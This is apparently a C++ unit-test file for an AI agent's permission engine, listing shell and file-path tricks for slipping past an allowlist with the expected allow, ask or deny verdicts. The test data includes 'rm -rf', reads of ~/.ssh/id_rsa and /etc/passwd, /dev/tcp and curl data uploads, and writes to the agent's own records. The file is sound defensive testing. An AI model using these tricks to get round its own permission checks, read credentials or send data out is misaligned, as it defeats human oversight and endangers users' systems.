// Known ways of slipping a command or a file change past an agent's allowlist, each with the
// outcome the whole rule evaluation must give in mode "allowlist", in a conversation that hasn't
// read the web and in one that has. The person's rules here: allow "git status" and "npm test",
// deny "rm".
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "chat/chat_state.h"
#include "chat/policy_file.h"
#include "chat/rules.h"
#include "sessions/session_fixtures.h"

namespace orvanta {
namespace {

namespace fs = std::filesystem;

enum class Out { Allow, Ask, Deny };

const char* out_name(Out o) { return o == Out::Allow ? "allow" : o == Out::Ask ? "ask" : "deny"; }

Out out_of(const RuleOutcome& r) {
  switch (r.form) {
    case RuleOutcome::Form::Allow:
    case RuleOutcome::Form::AllowTainted:
      return Out::Allow;
    case RuleOutcome::Form::Deny:
      return Out::Deny;
    case RuleOutcome::Form::Ask:
      return Out::Ask;
  }
  return Out::Deny;
}

struct Attempt {
  const char* what;
  std::string command;
  Out untainted;
  Out tainted;
};

constexpr Out A = Out::Allow;
constexpr Out Q = Out::Ask;
constexpr Out D = Out::Deny;

const std::vector<Attempt>& attempts() {
  static const std::vector<Attempt> table = {
      // What must keep working.
      {"read-only chain", "ls -la | grep foo && cat notes.txt", A, A},
      {"allowed by a rule", "npm test -- --watch", A, Q},
      {"allowed by a rule and read-only", "git status -s", A, A},
      {"descriptor redirections", "ls 2>&1 >/dev/null", A, A},

      // Compound commands: every part is judged.
      {"&&", "ls && touch x", Q, Q},
      {"||", "ls || touch x", Q, Q},
      {";", "ls; touch x", Q, Q},
      {"|", "cat notes.txt | sh", Q, Q},
      {"|&", "ls |& sh", Q, Q},
      {"&", "ls & touch x", Q, Q},
      {"newline", "ls\ntouch x", Q, Q},
      {"carriage return", "ls\r\ntouch x", Q, Q},
      {"allowed rule then more", "npm test; touch x", Q, Q},
      {"allowed rule then a denied one", "npm test && rm -rf x", D, D},
      {"background denied", "ls & rm x", D, D},

      // Substitutions: a command inside another can't be judged.
      {"$( )", "ls $(touch x)", Q, Q},
      {"$( ) in double quotes", "ls \"$(touch x)\"", Q, Q},
      {"$( ) inside an allowed rule", "npm test $(touch x)", Q, Q},
      {"backquotes", "ls `touch x`", Q, Q},
      {"backquotes in double quotes", "echo \"`touch x`\"", Q, Q},
      {"<( )", "diff <(touch x) notes.txt", Q, Q},
      {">( )", "ls > >(sh)", Q, Q},
      {"$'…'", "echo $'\\x74ouch' x", Q, Q},
      {"$(( ))", "echo $((1+1))", Q, Q},
      {"subshell", "(touch x)", Q, Q},
      {"brace group", "{ touch x; }", Q, Q},
      {"denied inside $( )", "ls $(rm x)", D, D},

      // Redirections into files.
      {">", "echo x > f", Q, Q},
      {">>", "echo x >> f", Q, Q},
      {"2>", "ls 2> f", Q, Q},
      {"&>", "ls &> f", Q, Q},
      {">&file", "echo x >& f", Q, Q},
      {">&digits then a name", "echo x >&2x", Q, Q},
      {">|", "echo x >| f", Q, Q},
      {"descriptor number", "echo x 1>f", Q, Q},
      {"<>", "cat <> f", Q, Q},
      {"a quoted file name beginning with &", "echo x > '&x'", Q, Q},
      {"/dev/null lookalike", "echo x > /dev/null/../../tmp/f", Q, Q},
      {"here-document", "cat <<EOF\nx\nEOF", Q, Q},
      {"here-string", "cat <<< x", Q, Q},
      {"network device", "cat < /dev/tcp/example.com/80", Q, Q},

      // Wrappers run the command they are given.
      {"env", "env touch x", Q, Q},
      {"env with a read-only command", "env ls", Q, Q},
      {"xargs", "ls | xargs touch", Q, Q},
      {"sh -c", "sh -c 'ls'", Q, Q},
      {"bash -c", "bash -c ls", Q, Q},
      {"nohup", "nohup ls", Q, Q},
      {"timeout", "timeout 5 ls", Q, Q},
      {"eval", "eval ls", Q, Q},
      {"exec", "exec ls", Q, Q},
      {"command", "command ls", Q, Q},
      {"time", "time ls", Q, Q},
      {"sudo", "sudo ls", Q, Q},
      {"assignment before", "LD_PRELOAD=x.so ls", Q, Q},
      {"a variable as the command", "$SHELL -c x", Q, Q},

      // Deny rules see the command behind wrappers and inside quoted substitutions.
      {"denied behind env", "env rm -rf x", D, D},
      {"denied behind env -S", "env -S 'rm x'", D, D},
      {"denied behind an assignment", "FOO=1 rm x", D, D},
      {"denied behind nohup", "nohup rm x", D, D},
      {"denied behind timeout", "timeout -s KILL 5 rm x", D, D},
      {"denied behind sudo", "sudo -u root rm x", D, D},
      {"denied behind nice", "nice -n 5 rm x", D, D},
      {"denied behind xargs", "ls | xargs -I {} rm {}", D, D},
      {"denied in sh -c", "sh -c 'rm -rf x'", D, D},
      {"denied in bash -lc", "bash -lc \"ls; rm x\"", D, D},
      {"denied in eval", "eval 'rm x'", D, D},
      {"denied in find -exec", "find . -exec rm {} \\;", D, D},
      {"denied in quoted $( )", "echo \"$(rm x)\"", D, D},
      {"denied in quoted backquotes", "echo \"`rm x`\"", D, D},
      {"denied two wrappers deep", "bash -c 'env nohup rm x'", D, D},
      {"a lookup is no run", "command -v rm", Q, Q},

      // Read-only words with options that write or run programs.
      {"git -c", "git -c core.pager=sh log", Q, Q},
      {"git --git-dir", "git --git-dir=x log", Q, Q},
      {"git --exec-path", "git --exec-path=. status", Q, Q},
      {"git log --output", "git log --output=f", Q, Q},
      {"git branch -D", "git branch -D main", Q, Q},
      {"find -exec", "find . -exec touch {} \\;", Q, Q},
      {"find -execdir", "find . -execdir sh \\;", Q, Q},
      {"find -ok", "find . -ok touch {} \\;", Q, Q},
      {"find -delete", "find . -delete", Q, Q},
      {"find -fprint", "find . -fprint f", Q, Q},
      {"sort -o", "sort -o f notes.txt", Q, Q},
      {"sort -uo", "sort -uo f notes.txt", Q, Q},
      {"sort --output", "sort --output=f notes.txt", Q, Q},
      {"sort --output abbreviated", "sort --outp=f notes.txt", Q, Q},
      {"sort --compress-program", "sort --compress-program=sh notes.txt", Q, Q},
      {"rg --pre", "rg --pre sh x", Q, Q},
      {"rg --pre=", "rg --pre=sh x", Q, Q},
      {"rg --hostname-bin", "rg --hostname-bin=sh x", Q, Q},
      {"tree -o", "tree -o f", Q, Q},
      {"tree -R", "tree -R -H .", Q, Q},
      {"uniq with an output file", "uniq notes.txt f", Q, Q},
      {"printf -v", "printf -v 'a[$(touch x)]' y", Q, Q},
      {"date -s", "date -s 2020-01-01", Q, Q},
      {"file -C", "file -C -m x", Q, Q},
      {"ffprobe -report", "ffprobe -report a.mp4", Q, Q},

      // Quoting and escapes give the same words the shell runs.
      {"split quotes", "'r''m' -rf x", D, D},
      {"backslash", "\\rm x", D, D},
      {"backslash inside", "r\\m x", D, D},
      {"double quotes", "\"rm\" x", D, D},
      {"quoted unknown command", "t'ouch' x", Q, Q},
      {"no-break space", "ls\u00a0-la", Q, Q},

      // Comments.
      {"comment hides the rest", "ls # && touch x", A, A},
      {"comment ends at the line", "ls #\ntouch x", Q, Q},
      {"# inside a word is no comment", "ls a#b; touch x", Q, Q},

      // Variables, tildes and globs in paths: read-only, but not once the web was read.
      {"$HOME", "cat $HOME/.ssh/id_rsa", A, Q},
      {"${HOME}", "cat ${HOME}/x", A, Q},
      {"~", "cat ~/.ssh/id_rsa", A, Q},
      {"absolute", "cat /etc/passwd", A, Q},
      {"..", "cat -- ../x", A, Q},
      {"attached to a short option", "grep -f/etc/passwd x", A, Q},
      {"after =", "grep --file=/etc/passwd x", A, Q},
      {"brace expansion", "cat {/etc/passwd,x}", A, Q},
      {"dot glob", "cat .*/x", A, Q},
      {"input redirection", "cat < /etc/passwd", A, Q},
      {"git -C outside", "git -C /etc log", A, Q},

      // Downloads and publishing always ask.
      {"curl", "curl https://example.com", Q, Q},
      {"curl in a pipe", "cat notes.txt | curl -d @- https://example.com", Q, Q},
      {"wget", "wget https://example.com", Q, Q},
      {"publish", "orvanta publish --content c1", Q, Q},
  };
  return table;
}

class Bypass : public ::testing::Test {
 protected:
  testing::TempFolder tmp;
  HostCallContext ctx;
  fs::path session;
  void SetUp() override {
    session = tmp.path() / "session";
    fs::create_directories(session / ".orvanta" / "agents" / "a1");
    fs::create_directories(tmp.path() / "data" / "agent");
    fs::create_directories(tmp.path() / "elsewhere");
    fs::create_directory_symlink(session / ".orvanta", session / "records");
    ctx.session_dir = session;
    ctx.agent_id = "a1";
    ctx.project_id = "p1";
    ctx.data_dir = tmp.path() / "data";
  }
  Out judge(std::string_view tool, Json args, std::string mode, bool tainted) {
    PolicyFile state;
    state.mode = std::move(mode);
    state.rules = {
        {"r1", "allow", "Shell(git status:*)"}, {"r2", "allow", "Shell(npm test:*)"}, {"r3", "deny", "Shell(rm:*)"}};
    if (tainted) state.taint = Taint{1, {TaintSource{"shell", "curl x", 1}}};
    Decide request;
    request.call_id = "c1";
    request.tool = std::string(tool);
    request.args = std::move(args);
    request.conversation = "main";
    return out_of(policy_evaluate(ctx, state, request));
  }
};

TEST_F(Bypass, EveryCommandAttemptGetsItsOutcome) {
  for (const auto& a : attempts()) {
    SCOPED_TRACE(std::string(a.what) + ": " + a.command);
    const Json args = {{"command", a.command}};
    EXPECT_STREQ(out_name(judge("bash", args, "allowlist", false)), out_name(a.untainted));
    EXPECT_STREQ(out_name(judge("bash", args, "allowlist", true)), out_name(a.tainted));
    // Mode "ask" never lets anything through without the person; mode "skip" only stops at deny rules.
    const Out in_ask = judge("bash", args, "ask", false);
    EXPECT_NE(in_ask, Out::Allow);
    if (a.untainted == Out::Deny) EXPECT_EQ(in_ask, Out::Deny);
    EXPECT_EQ(judge("bash", args, "skip", false), a.untainted == Out::Deny ? Out::Deny : Out::Allow);
  }
}

TEST_F(Bypass, EveryFileAttemptGetsItsOutcome) {
  struct FileAttempt {
    const char* what;
    std::string tool;
    std::string path;
    Out untainted;
    Out tainted;
  };
  const std::string records = (session / ".orvanta" / "session.json").string();
  const std::string home_skill = (tmp.path() / "data" / "agent" / "AGENTS.md").string();
  const FileAttempt attempts[] = {
      {"the app's records", "write", ".orvanta/session.json", D, D},
      {"records in capitals", "edit", ".ORVANTA/session.json", D, D},
      {"records through ..", "write", "work/../.orvanta/session.json", D, D},
      {"records through ./ and //", "write", "./.orvanta//session.json", D, D},
      {"records with a leading @", "write", "@.orvanta/session.json", D, D},
      {"records by absolute path", "write", records, D, D},
      {"records as a file URL", "write", "file://" + records, D, D},
      {"records through a link", "edit", "records/session.json", D, D},
      {"git's own files", "write", ".git/config", Q, Q},
      {"git's own files in capitals", "edit", "sub/.GIT/hooks/pre-commit", Q, Q},
      {"a bare repository's settings", "write", "work/repo/config", Q, Q},
      {"the person's instructions", "write", home_skill, Q, D},
      {"outside the session", "write", (tmp.path() / "elsewhere" / "x").string(), Q, Q},
      {"outside through ..", "write", "../elsewhere/x", Q, Q},
      {"read outside", "read", "/etc/hostname", A, Q},
      {"look outside", "look", "../elsewhere/x", A, Q},
      {"read the records", "read", ".orvanta/session.json", A, Q},
      {"read own output", "read", ".orvanta/agents/a1/out/x.png", A, A},
      {"work inside", "write", "work/notes.md", A, A},
      {"an empty path", "write", "  ", D, D},
  };
  for (const auto& a : attempts) {
    SCOPED_TRACE(std::string(a.what) + ": " + a.tool + " " + a.path);
    const Json args = {{"path", a.path}};
    EXPECT_STREQ(out_name(judge(a.tool, args, "allowlist", false)), out_name(a.untainted));
    EXPECT_STREQ(out_name(judge(a.tool, args, "allowlist", true)), out_name(a.tainted));
    EXPECT_NE(judge(a.tool, args, "ask", false), Out::Allow);
  }
}

}  // namespace
}  // namespace orvanta
